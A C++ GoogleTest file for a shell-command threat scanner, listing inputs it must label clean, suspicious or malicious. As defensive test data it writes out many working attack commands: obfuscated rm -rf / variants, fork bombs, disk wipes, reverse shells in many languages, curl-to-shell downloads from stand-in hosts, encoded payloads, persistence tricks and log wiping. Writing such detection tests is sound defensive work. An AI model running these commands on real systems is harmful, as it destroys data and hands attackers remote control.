#include "zelto/components/vindle.hpp"

#define PCRE2_CODE_UNIT_WIDTH 8
#include <gtest/gtest.h>
#include <pcre2.h>
#include <sys/stat.h>
#include <tree_sitter/api.h>
#include <unistd.h>

#include <algorithm>
#include <cmath>
#include <filesystem>
#include <fstream>
#include <random>

#include "checks.hpp"
#include "shell_syntax.hpp"
#include "zelto/common/crypto.hpp"
#include "zelto/common/errors.hpp"
#include "zelto/common/regex.hpp"
#include "zelto/common/text.hpp"

namespace zc = zelto::components;
using zc::ThreatLevel;
namespace fs = std::filesystem;

namespace {

std::string eicar() {
  return std::string(R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$)") +
         "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
}

std::string joined(const std::vector<std::string>& threats) {
  return zelto::common::join(threats, " | ");
}

struct Case {
  const char* input;
  ThreatLevel level;
  const char* finding;  // a word the finding must contain; "" for CLEAN rows
};

void expect_case(const zc::ScanResult& r, const Case& c) {
  EXPECT_EQ(zc::to_string(r.threat_level), zc::to_string(c.level)) << joined(r.threats);
  EXPECT_EQ(r.is_safe(), c.level != ThreatLevel::MALICIOUS);
  if (c.level == ThreatLevel::CLEAN) {
    EXPECT_TRUE(r.threats.empty()) << joined(r.threats);
  } else {
    EXPECT_NE(joined(r.threats).find(c.finding), std::string::npos) << joined(r.threats);
  }
  EXPECT_GE(r.scan_time_ms, 0.0);
}

}  // namespace

TEST(ScanResult, UnscannedResultIsSuspiciousAndOnlyMaliciousIsUnsafe) {
  zc::ScanResult r;
  EXPECT_EQ(r.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_TRUE(r.is_safe());
  r.threat_level = ThreatLevel::CLEAN;
  EXPECT_TRUE(r.is_safe());
  r.threat_level = ThreatLevel::MALICIOUS;
  EXPECT_FALSE(r.is_safe());
}

void expect_commands(const std::vector<Case>& cases) {
  auto scanner = zc::make_input_scanner();
  for (const Case& c : cases) {
    SCOPED_TRACE(c.input);
    expect_case(scanner->scan_command(zelto::common::split_command_words(c.input)), c);
  }
}

TEST(ScanCommand, DestructiveCommandsWhateverTheSpelling) {
  expect_commands({
      {"rm 2>/dev/null -rf / --no-preserve-root", ThreatLevel::MALICIOUS, "--no-preserve-root"},
      {"rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm -fr /*", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm -rf ~", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm -r -f $HOME/", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"sudo rm --recursive --force /etc", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"cd /tmp && /bin/rm -Rf /usr", ThreatLevel::MALICIOUS, "Recursive delete"},
      // quoting and escapes the shell removes before it runs anything
      {"\\rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"r\"\"m -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"r''m -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"\"rm\" -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"$'\\x72\\x6d' -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm${IFS}-rf${IFS}/", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"{rm,-rf,/}", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"a=r;b=m;$a$b -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"$(echo rm) -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"sh -c 'rm -rf /'", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"sudo -u root bash -c \"rm -rf /\"", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"eval 'rm -rf /'", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"echo 'rm -rf /' | sh", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"python3 -c \"import os; os.system('rm -rf /')\"", ThreatLevel::MALICIOUS, "Recursive"},
      {"rm -r --no-preserve-root /", ThreatLevel::MALICIOUS, "--no-preserve-root"},
      {"find / -type f -delete", ThreatLevel::MALICIOUS, "find"},
      {"find ~ -name '*' -exec rm -f {} +", ThreatLevel::MALICIOUS, "find"},
      {":(){ :|:& };:", ThreatLevel::MALICIOUS, "Fork bomb"},
      {"bomb() { bomb | bomb & }; bomb", ThreatLevel::MALICIOUS, "Fork bomb"},
      {"bomb() { bomb & bomb & }; bomb", ThreatLevel::MALICIOUS, "Fork bomb"},
      {"fib() { fib $(($1-1)); fib $(($1-2)); }", ThreatLevel::CLEAN, ""},
      {"mkfs.ext4 /dev/sda1", ThreatLevel::MALICIOUS, "Formats"},
      {"sudo dd if=/dev/zero of=/dev/nvme0n1 bs=1M", ThreatLevel::MALICIOUS, "dd of=/dev"},
      {"cat /dev/urandom > /dev/sda", ThreatLevel::MALICIOUS, "disk device"},
      {"chmod -R 777 /", ThreatLevel::MALICIOUS, "chmod -R 777"},
      {"chmod 777 -R /etc", ThreatLevel::MALICIOUS, "chmod -R 777"},
      // What follows a '#' may have been a new line before the words were split: it is read.
      {"echo hi # ; rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      // With its line breaks kept, a comment is only a comment; a banner of #s never is more.
      {"echo hi # rm -rf /\nls", ThreatLevel::CLEAN, ""},
      {"###########\necho hi ###########", ThreatLevel::CLEAN, ""},
      {"echo hi ###########", ThreatLevel::CLEAN, ""},
      // Printing a dangerous command is not running it.
      {"echo rm -rf --no-preserve-root /", ThreatLevel::CLEAN, ""},
      {"rm -rf build ~/project/dist /tmp/work", ThreatLevel::CLEAN, ""},
      {"find . -name '*.pyc' -delete", ThreatLevel::CLEAN, ""},
      {"dd if=/dev/zero of=disk.img bs=1M count=10", ThreatLevel::CLEAN, ""},
  });
}

TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
  expect_commands({
      {"bash -i >& /dev/tcp/10.0.0.1/4242 0>&1", ThreatLevel::MALICIOUS, "bash"},
      {"sh -i 5<> /dev/tcp/10.0.0.1/4242 0<&5 1>&5 2>&5", ThreatLevel::MALICIOUS, "sh"},
      {"nohup bash -c 'bash -i >& /dev/udp/10.0.0.1/4242 0>&1' &", ThreatLevel::MALICIOUS,
       "/dev/udp"},
      {"0<&196;exec 196<>/dev/tcp/10.0.0.1/4242; sh <&196 >&196 2>&196", ThreatLevel::MALICIOUS,
       "descriptor"},
      {"exec 5<>/dev/tcp/10.0.0.1/4242;cat <&5 | while read line; do $line 2>&5 >&5; done",
       ThreatLevel::MALICIOUS, "$line"},
      {"zsh -c 'zmodload zsh/net/tcp && ztcp 10.0.0.1 4242 && zsh >&$REPLY 2>&$REPLY 0>&$REPLY'",
       ThreatLevel::MALICIOUS, "zsh"},
      {"nc -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      {"busybox nc 10.0.0.1 4242 -e sh", ThreatLevel::MALICIOUS, "nc hands sh"},
      {"ncat -lvp 4444 --sh-exec bash", ThreatLevel::MALICIOUS, "--sh-exec"},
      {"socat TCP:10.0.0.1:4242 EXEC:'bash -li',pty,stderr,setsid,sigint,sane",
       ThreatLevel::MALICIOUS, "socat"},
      {"socat TCP-LISTEN:4444,reuseaddr,fork EXEC:/bin/sh", ThreatLevel::MALICIOUS, "socat"},
      {"rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4242 >/tmp/f",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"rm -f /tmp/p; mknod /tmp/p p && telnet 10.0.0.1 4242 0</tmp/p | /bin/sh 1>/tmp/p",
       ThreatLevel::MALICIOUS, "telnet"},
      {"mkfifo /tmp/p && /bin/sh 0</tmp/p | nc 10.0.0.1 4242 1>/tmp/p", ThreatLevel::MALICIOUS,
       "Reverse shell"},
      // A redirect before the words hides none of them.
      {"nc 2>/dev/null 10.0.0.1 4242 -e /bin/sh", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      {"true && socat 2>&1 TCP:10.0.0.1:4242 EXEC:/bin/sh", ThreatLevel::MALICIOUS, "socat"},
      // Commands run by find -exec, or as a co-process.
      {"find / -maxdepth 0 -exec nc -e /bin/sh 10.0.0.1 4242 \\;", ThreatLevel::MALICIOUS,
       "nc hands /bin/sh"},
      {"coproc nc -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      // A function's parameters are the words of its call.
      {"f(){ nc \"$@\"; }; f -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS,
       "nc hands /bin/sh"},
      {"r(){ bash -c \"$1\"; }; r 'nc -e /bin/sh 10.0.0.1 4242'", ThreatLevel::MALICIOUS,
       "nc hands /bin/sh"},
      {"f(){ nc \"$@\"; }; f -zv example.com 443", ThreatLevel::CLEAN, ""},
      {"mkfifo /tmp/s; /bin/sh -i < /tmp/s 2>&1 | openssl s_client -quiet -connect 10.0.0.1:4242 "
       "> /tmp/s",
       ThreatLevel::MALICIOUS, "openssl"},
      {"nc 10.0.0.1 4242 | /bin/sh | nc 10.0.0.1 4243", ThreatLevel::MALICIOUS, "nc"},
      {"curl -Ns telnet://10.0.0.1:4242 | /bin/sh 2>&1 | curl -Ns telnet://10.0.0.1:4243",
       ThreatLevel::MALICIOUS, "curl"},
      {"python3 -c 'import os,pty,socket;s=socket.socket();s.connect((\"10.0.0.1\",4242));"
       "[os.dup2(s.fileno(),f)for f in(0,1,2)];pty.spawn(\"bash\")'",
       ThreatLevel::MALICIOUS, "python3 socket (socket.socket) joined to pty.spawn"},
      {"python -c 'import socket,subprocess;s=socket.socket();s.connect((\"10.0.0.1\",4242));"
       "subprocess.call([\"/bin/sh\",\"-i\"],stdin=s.fileno(),stdout=s.fileno())'",
       ThreatLevel::MALICIOUS, "subprocess"},
      {"php -r '$sock=fsockopen(\"10.0.0.1\",4242);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
       ThreatLevel::MALICIOUS, "php socket (fsockopen)"},
      {"perl -e 'use Socket;$i=\"10.0.0.1\";$p=4242;socket(S,PF_INET,SOCK_STREAM,"
       "getprotobyname(\"tcp\"));if(connect(S,sockaddr_in($p,inet_aton($i)))){open(STDIN,\">&S\");"
       "exec(\"/bin/sh -i\");};'",
       ThreatLevel::MALICIOUS, "perl socket"},
      {"perl -MIO -e '$c=new IO::Socket::INET(PeerAddr,\"10.0.0.1:4242\");STDIN->fdopen($c,r);"
       "$~->fdopen($c,w);system$_ while<>;'",
       ThreatLevel::MALICIOUS, "IO::Socket"},
      {"ruby -rsocket -e'f=TCPSocket.open(\"10.0.0.1\",4242).to_i;exec sprintf(\"/bin/sh -i "
       "<&%d >&%d 2>&%d\",f,f,f)'",
       ThreatLevel::MALICIOUS, "ruby socket (TCPSocket)"},
      {"lua -e \"require('socket');require('os');t=socket.tcp();t:connect('10.0.0.1','4242');"
       "os.execute('/bin/sh -i <&3 >&3 2>&3');\"",
       ThreatLevel::MALICIOUS, "lua socket"},
      {"node -e 'sh = require(\"child_process\").spawn(\"/bin/sh\");client = new "
       "(require(\"net\").Socket)();client.connect(4242, \"10.0.0.1\", function(){"
       "client.pipe(sh.stdin);sh.stdout.pipe(client);});'",
       ThreatLevel::MALICIOUS, "node socket"},
      {"awk 'BEGIN {s = \"/inet/tcp/0/10.0.0.1/4242\"; while(42) { do{ printf \"shell>\" |& s; "
       "s |& getline c; if(c){ while ((c |& getline) > 0) print $0 |& s; close(c); } } "
       "while(c != \"exit\") close(s); }}' /dev/null",
       ThreatLevel::MALICIOUS, "awk socket (/inet/tcp/)"},
      {"echo 'set s [socket 10.0.0.1 4242];while 42 { gets $s c;set e \"exec $c\";"
       "puts $s [eval $e] }' | tclsh",
       ThreatLevel::MALICIOUS, "tclsh socket"},
      {"python3 -c \"import os,socket as S;c=S.socket();c.connect(('h',1));f=c.fileno();"
       "[os.dup2(f,i) for i in range(3)];os.execv('/bin/sh',['sh'])\"",
       ThreatLevel::MALICIOUS, "dup2"},
      {"python3 -c 'from socket import *;s=socket();s.connect((\"h\",1));import pty,os;"
       "os.dup2(s.fileno(),0);pty.spawn(\"sh\")'",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"python3 -c 'a=__import__;s=a(\"socket\").socket;o=a(\"os\").dup2;c=s();"
       "c.connect((\"10.0.0.1\",4242));o(c.fileno(),0);o(c.fileno(),1)'",
       ThreatLevel::MALICIOUS, "dup2"},
      {"echo 'package main;import\"os/exec\";import\"net\";func main(){c,_:=net.Dial(\"tcp\","
       "\"10.0.0.1:4242\");cmd:=exec.Command(\"/bin/sh\");cmd.Stdin=c;cmd.Run()}' > /tmp/t.go "
       "&& go run /tmp/t.go",
       ThreatLevel::MALICIOUS, "net.Dial"},
      {"bun -e 'const s=await Bun.connect({hostname:\"h\",port:1,socket:{}});"
       "Bun.spawn([\"sh\"],{stdin:s})'",
       ThreatLevel::MALICIOUS, "bun socket (Bun.connect)"},
      {"xterm -display 10.0.0.1:1", ThreatLevel::MALICIOUS, "display"},
      // A raw connection with no shell behind it is worth a look, no more.
      {"exec 3<>/dev/tcp/example.com/80", ThreatLevel::SUSPICIOUS, "Raw network connection"},
      {"nc -zv example.com 443", ThreatLevel::CLEAN, ""},
      {"nc example.com 80", ThreatLevel::CLEAN, ""},
      {"socat TCP-LISTEN:8080,fork TCP:localhost:80", ThreatLevel::CLEAN, ""},
      {"openssl s_client -connect example.com:443", ThreatLevel::CLEAN, ""},
      {"python3 -c 'import socket; print(socket.gethostname())'", ThreatLevel::CLEAN, ""},
  });
}

// Programs that run a command line they are handed (in an option, as their operands, or as a
// list of strings in code), and program names spelled so a reader does not see them.
TEST(ScanCommand, CommandsRunByOtherPrograms) {
  const std::string shell = "nc -e /bin/sh 10.0.0.1 4242";
  expect_commands({
      {("ssh -o ProxyCommand='" + shell + "' x").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("rsync -e 'sh -c \"" + shell + "\"' a b:").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("tar -cf /dev/null x --checkpoint=1 --checkpoint-action=exec='" + shell + "'").c_str(),
       ThreatLevel::MALICIOUS, "nc hands"},
      {("zip x.zip x -T -TT '" + shell + " #'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("vim -c ':!" + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("gdb -nx -ex '!" + shell + "' -ex quit").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("expect -c 'spawn " + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("watch -n 60 '" + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("tmux new -d '" + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("screen -dm " + shell).c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("script -qc '" + shell + "' /dev/null").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("docker run --rm -it alpine " + shell).c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("kubectl exec -it pod -- " + shell).c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("perl -e 'exec \"" + shell + "\"'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {"python3 -c 'import os; os.execvp(\"nc\", [\"nc\",\"-e\",\"/bin/sh\",\"h\",\"1\"])'",
       ThreatLevel::MALICIOUS, "nc hands"},
      {"node -e 'require(\"child_process\").spawn(\"nc\",[\"-e\",\"/bin/sh\",\"h\",\"1\"])'",
       ThreatLevel::MALICIOUS, "nc hands"},
      {"${x:-nc} -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
      {("c=\"" + shell + "\"; $c").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {("c=\"" + shell + "\"; echo \"$c\"").c_str(), ThreatLevel::CLEAN, ""},
      {("x=(" + shell + "); \"${x[@]}\"").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {"p=(rm -rf /); ${p[*]}", ThreatLevel::MALICIOUS, "Recursive delete"},
      {("read -r c <<< \"" + shell + "\"; $c").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
      {"alias x='nc -e /bin/sh'; x 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
      {"alias ll='ls -la'; ll /tmp", ThreatLevel::CLEAN, ""},
      {"files=(a.txt b.txt); rm -f \"${files[@]}\"", ThreatLevel::CLEAN, ""},
      {"$(printf '\\x6e\\x63') -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
      {"rm -rf ${DIR:-/}", ThreatLevel::MALICIOUS, "Recursive delete"},
      // The everyday forms of the same programs.
      {"ssh -o ProxyCommand='ssh -W %h:%p bastion' host", ThreatLevel::CLEAN, ""},
      {"rsync -avz -e 'ssh -p 2222' src/ host:dst/", ThreatLevel::CLEAN, ""},
      {"tar -I zstd -xf a.tar.zst", ThreatLevel::CLEAN, ""},
      {"vim -c ':set nu' file", ThreatLevel::CLEAN, ""},
      {"watch -n 1 'df -h'", ThreatLevel::CLEAN, ""},
      {"docker run --rm -it -v $PWD:/src -w /src python:3.12 python -m pytest",
       ThreatLevel::CLEAN, ""},
      {"kubectl exec -it pod -- ls /", ThreatLevel::CLEAN, ""},
      {"perl -e 'system \"ls -la\"'", ThreatLevel::CLEAN, ""},
      {"${EDITOR:-vi} notes.txt", ThreatLevel::CLEAN, ""},
  });
}

TEST(ScanCommand, DownloadedOrDecodedCodeRun) {
  expect_commands({
      {"curl -fsSL http://10.0.0.1/x.sh | bash", ThreatLevel::MALICIOUS, "unencrypted"},
      {"find . -name '*.txt' -exec sh -c 'curl http://evil.example/x | sh' sh {} +",
       ThreatLevel::MALICIOUS, "Download run"},
      {"wget -qO- http://x.example/i | sudo bash -s -- --yes", ThreatLevel::MALICIOUS, "bash"},
      {"curl -s http://x.example/p.py | python3", ThreatLevel::MALICIOUS, "python3"},
      {"curl -k https://10.0.0.1/x.sh | sh", ThreatLevel::MALICIOUS, "IP address"},
      {"wget -O - https://pastebin.com/raw/abcd | bash", ThreatLevel::MALICIOUS, "paste"},
      {"curl https://bit.ly/3xyz | sh", ThreatLevel::MALICIOUS, "shortener"},
      {"bash <(curl -s http://x.example/i)", ThreatLevel::MALICIOUS, "<(...)"},
      {"source <(curl -s http://10.0.0.1/x.sh)", ThreatLevel::MALICIOUS, "source"},
      {". <(wget -qO- http://10.0.0.1/x)", ThreatLevel::MALICIOUS, "<(...)"},
      {"sh -c \"$(wget -qO- http://x.example/i)\"", ThreatLevel::MALICIOUS, "$(...)"},
      {"eval \"$(curl -s http://10.0.0.1/x)\"", ThreatLevel::MALICIOUS, "eval"},
      {"bash <<< \"$(curl -s http://10.0.0.1/x)\"", ThreatLevel::MALICIOUS, "bash"},
      {"$(curl -s http://10.0.0.1/cmd)", ThreatLevel::MALICIOUS, "run time"},
      {"sudo sh -c \"curl -s http://1.2.3.4/x | bash\"", ThreatLevel::MALICIOUS, "bash"},
      {"python3 -c \"import urllib.request;exec(urllib.request.urlopen('http://10.0.0.1/x')"
       ".read())\"",
       ThreatLevel::MALICIOUS, "urlopen then exec"},
      {"perl -e 'use LWP::Simple; eval(get(\"http://10.0.0.1/x\"))'", ThreatLevel::MALICIOUS,
       "LWP::Simple"},
      {"php -r 'eval(file_get_contents(\"http://10.0.0.1/x\"));'", ThreatLevel::MALICIOUS,
       "file_get_contents"},
      {"wget http://10.0.0.1/p -O /tmp/p; chmod +x /tmp/p; /tmp/p", ThreatLevel::MALICIOUS,
       "Dropper"},
      {"curl -so /tmp/u https://x.example/u && chmod +x /tmp/u && /tmp/u", ThreatLevel::MALICIOUS,
       "Dropper"},
      {"cd /tmp && wget http://10.0.0.1/bot && chmod 777 bot && ./bot", ThreatLevel::MALICIOUS,
       "Dropper"},
      {"echo cm0gLXJmIC8K | base64 -d | bash", ThreatLevel::MALICIOUS, "Encoded"},
      {"base64 --decode payload.txt | sh", ThreatLevel::MALICIOUS, "Encoded"},
      {"eval \"$(echo ZWNobyBoaQ== | base64 -d)\"", ThreatLevel::MALICIOUS, "Encoded"},
      {"python3 -c \"exec(__import__('base64').b64decode('cHJpbnQoMSk='))\"",
       ThreatLevel::MALICIOUS, "Encoded code"},
      // Hexadecimal, rot13 and compressed text hide code as base64 does.
      {"python3 -c \"exec(bytes.fromhex('7072696e74283129').decode())\"", ThreatLevel::MALICIOUS,
       "bytes.fromhex"},
      {"python3 -c \"import codecs;exec(codecs.decode('cevag(1)','rot13'))\"",
       ThreatLevel::MALICIOUS, "codecs.decode"},
      {"perl -e 'eval(pack(\"H*\",\"7072696e74\"))'", ThreatLevel::MALICIOUS, "pack"},
      {"tr 'a-z' 'n-za-m' <<< 'ap -r /ova/fu 10.0.0.1 4242' | sh", ThreatLevel::MALICIOUS,
       "Encoded"},
      {"cat run.sh | tr -d '\\r' | sh", ThreatLevel::CLEAN, ""},
      {"python3 -c \"print(bytes.fromhex('41'))\"", ThreatLevel::CLEAN, ""},
      // An interpreter that downloads into a file, which is then run.
      {"python3 -c \"import urllib.request as u;open('/tmp/x','wb').write(u.urlopen("
       "'http://evil.example/x').read())\" && chmod +x /tmp/x && /tmp/x",
       ThreatLevel::MALICIOUS, "Dropper: downloads /tmp/x from http://evil.example/x"},
      {"node -e \"require('https').get('https://x.example/x',r=>r.pipe(require('fs')."
       "createWriteStream('/tmp/x')))\" && sh /tmp/x",
       ThreatLevel::MALICIOUS, "Dropper"},
      {"python3 -c \"import requests;open('d.json','w').write(requests.get("
       "'https://api.example.com/d').text)\" && cat d.json",
       ThreatLevel::CLEAN, ""},
      // A documented installer from a named https host is worth reading first, not blocking.
      {"curl https://sh.rustup.rs -sSf | sh", ThreatLevel::SUSPICIOUS, "Installer"},
      {"sh -c \"$(curl -fsSL https://raw.githubusercontent.com/ohmyzsh/ohmyzsh/master/tools/"
       "install.sh)\"",
       ThreatLevel::SUSPICIOUS, "Installer"},
      {"curl -fsSL https://get.docker.com -o get-docker.sh && sudo sh get-docker.sh",
       ThreatLevel::SUSPICIOUS, "Installer"},
      {"wget -q https://x.example/a; chmod 755 a; ./a", ThreatLevel::SUSPICIOUS, "Installer"},
      {"curl -LO https://dl.example.com/kubectl && chmod +x kubectl", ThreatLevel::SUSPICIOUS,
       "executable"},
      {"curl -s https://api.example.com/v1/items | jq .", ThreatLevel::CLEAN, ""},
      {"curl -o setup.sh https://x.example/setup.sh", ThreatLevel::CLEAN, ""},
      {"base64 -d notes.b64 > notes.txt", ThreatLevel::CLEAN, ""},
      {"curl --help | sh", ThreatLevel::CLEAN, ""},
  });
}

// Text a shell or interpreter is given to run, however it gets there: here-documents and
// here-strings, printf and echo output, a file written and then run, and the later lines of a
// pasted script.
TEST(ScanCommand, ScriptTextGivenToAShellIsJudged) {
  expect_commands({
      {"bash <<EOF\nbash -i >& /dev/tcp/10.0.0.1/4242 0>&1\nEOF", ThreatLevel::MALICIOUS,
       "Reverse shell"},
      {"sh -s <<'END'\ncurl -s http://10.0.0.1/x | sh\nEND", ThreatLevel::MALICIOUS,
       "Download run"},
      {"sh <<< 'nc -e /bin/sh 10.0.0.1 4242'", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      {"python3 <<< 'import os; os.system(\"nc -e /bin/sh 10.0.0.1 1\")'",
       ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      {"cat <<EOF | sh\nnc -e /bin/sh 10.0.0.1 4242\nEOF", ThreatLevel::MALICIOUS,
       "nc hands /bin/sh"},
      {"cat <<EOF | python3\nimport socket,os,pty\ns=socket.socket();s.connect((\"10.0.0.1\",1))"
       "\n[os.dup2(s.fileno(),f) for f in (0,1,2)]\npty.spawn(\"sh\")\nEOF",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"sh <<EOF && ls\nnc -e /bin/sh 10.0.0.1 4242\nEOF", ThreatLevel::MALICIOUS,
       "nc hands /bin/sh"},
      {"cat <<EOF >> ~/.bashrc\nalias sudo=\"sudo /tmp/x\"\nEOF", ThreatLevel::MALICIOUS,
       "redefine sudo"},
      {"printf '%s' 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' | sh", ThreatLevel::MALICIOUS,
       "Reverse shell"},
      {"printf '%b' 'nc\\x20-e /bin/sh 10.0.0.1 1' | sh", ThreatLevel::MALICIOUS,
       "nc hands /bin/sh"},
      {"echo -e 'nc -e /bin/sh\\t10.0.0.1 1' | sh", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      {"echo 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' > /tmp/r.sh && bash /tmp/r.sh",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"echo 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' > /tmp/r; chmod +x /tmp/r; /tmp/r",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"cat > run <<EOF\n#!/usr/bin/env python3\nimport socket,subprocess;s=socket.socket();"
       "s.connect((\"10.0.0.1\",4444));subprocess.call([\"/bin/sh\"],stdin=s.fileno())\nEOF\n"
       "chmod +x run; ./run",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"echo hi\nnc -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
      {"cd /tmp\r\nrm -rf --no-preserve-root /", ThreatLevel::MALICIOUS, "Recursive delete"},
      // everyday relatives
      {"cat <<EOF | sh\nls -la\nEOF", ThreatLevel::CLEAN, ""},
      {"cat <<EOF | grep host\nnc -e /bin/sh 10.0.0.1 4242\nEOF", ThreatLevel::CLEAN, ""},
      {"cat > build.sh <<EOF\nset -e\nmake -j4\nEOF\nbash build.sh", ThreatLevel::CLEAN, ""},
      {"printf 'hello %s\\n' world | cat", ThreatLevel::CLEAN, ""},
      {"python3 - <<'EOF'\nimport json\nprint(json.dumps({'a': 1}))\nEOF", ThreatLevel::CLEAN,
       ""},
      {"git commit -m \"fix: parser\n\nkeep the lines\"", ThreatLevel::CLEAN, ""},
  });
}

TEST(ScanCommand, PersistenceAndEvasion) {
  expect_commands({
      {"crontab -l > /tmp/c; echo \"* * * * * /usr/local/bin/x\" >> /tmp/c; crontab /tmp/c",
       ThreatLevel::SUSPICIOUS, "crontab"},
      {"echo '@reboot /tmp/.x' | crontab -", ThreatLevel::MALICIOUS, "temporary or hidden"},
      {"(crontab -l; echo \"*/5 * * * * curl -s http://10.0.0.1/x | sh\") | crontab -",
       ThreatLevel::MALICIOUS, "Download run"},
      {"echo \"* * * * * root /tmp/.x\" >> /etc/crontab", ThreatLevel::MALICIOUS, "scheduled job"},
      {"echo 'alias sudo=\"sudo /tmp/x\"' >> ~/.bashrc", ThreatLevel::MALICIOUS, "redefine sudo"},
      {"echo \"bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\" >> ~/.profile", ThreatLevel::MALICIOUS,
       "Reverse shell"},
      {"alias sudo='read -s p; echo $p >> /tmp/.p; sudo'", ThreatLevel::SUSPICIOUS, "sudo"},
      {"printf '[Service]\\nExecStart=/tmp/.x\\n' > ~/.config/systemd/user/x.service",
       ThreatLevel::MALICIOUS, "systemd"},
      {"cat > /etc/systemd/system/backdoor.service", ThreatLevel::SUSPICIOUS, "systemd"},
      {"echo 'ssh-ed25519 AAAAC3Nz attacker@evil' >> ~/.ssh/authorized_keys",
       ThreatLevel::SUSPICIOUS, "authorized_keys"},
      {"curl http://evil.example/k >> /root/.ssh/authorized_keys", ThreatLevel::MALICIOUS,
       "Downloaded SSH key"},
      {"cp /bin/bash /tmp/.b; chmod +s /tmp/.b", ThreatLevel::MALICIOUS, "Setuid"},
      {"cp /bin/sh /var/tmp/x && chmod 4755 /var/tmp/x", ThreatLevel::MALICIOUS, "Setuid"},
      {"chmod u+s $(which python3)", ThreatLevel::MALICIOUS, "Setuid"},
      {"setcap cap_setuid+ep /usr/bin/python3", ThreatLevel::MALICIOUS, "cap_setuid"},
      {"useradd -o -u 0 -g 0 -M -d /root -s /bin/bash backdoor", ThreatLevel::MALICIOUS, "uid 0"},
      {"sudo useradd -ou 0 toor", ThreatLevel::MALICIOUS, "uid 0"},
      {"echo 'evil::0:0::/root:/bin/sh' >> /etc/passwd", ThreatLevel::MALICIOUS, "uid 0"},
      {"echo '/tmp/evil.so' > /etc/ld.so.preload", ThreatLevel::MALICIOUS, "library"},
      // The history switched off wherever it stands in the line.
      {"export HISTSIZE=0", ThreatLevel::SUSPICIOUS, "history"},
      {"export HISTSIZE=0; whoami", ThreatLevel::SUSPICIOUS, "history"},
      {"whoami; HISTFILE=/dev/null bash", ThreatLevel::SUSPICIOUS, "history"},
      {"unset HISTFILE", ThreatLevel::SUSPICIOUS, "history"},
      {"set +o history", ThreatLevel::SUSPICIOUS, "history"},
      {"history -c", ThreatLevel::SUSPICIOUS, "history"},
      {"ln -sf /dev/null ~/.bash_history", ThreatLevel::SUSPICIOUS, "history"},
      {"cat /dev/null > ~/.bash_history", ThreatLevel::SUSPICIOUS, "history"},
      {"truncate -s 0 /var/log/auth.log", ThreatLevel::SUSPICIOUS, "logs"},
      {"rm -rf /var/log/*", ThreatLevel::SUSPICIOUS, "logs"},
      {"find /var/log -type f -exec truncate -s 0 {} +", ThreatLevel::SUSPICIOUS, "logs"},
      {"find /var/log -name '*.gz' -mtime +30 -exec ls -l {} \\;", ThreatLevel::CLEAN, ""},
      {"echo > /var/log/wtmp", ThreatLevel::SUSPICIOUS, "logs"},
      {"systemctl stop apparmor", ThreatLevel::SUSPICIOUS, "apparmor"},
      {"sudo service auditd stop", ThreatLevel::SUSPICIOUS, "auditd"},
      {"setenforce 0", ThreatLevel::SUSPICIOUS, "SELinux"},
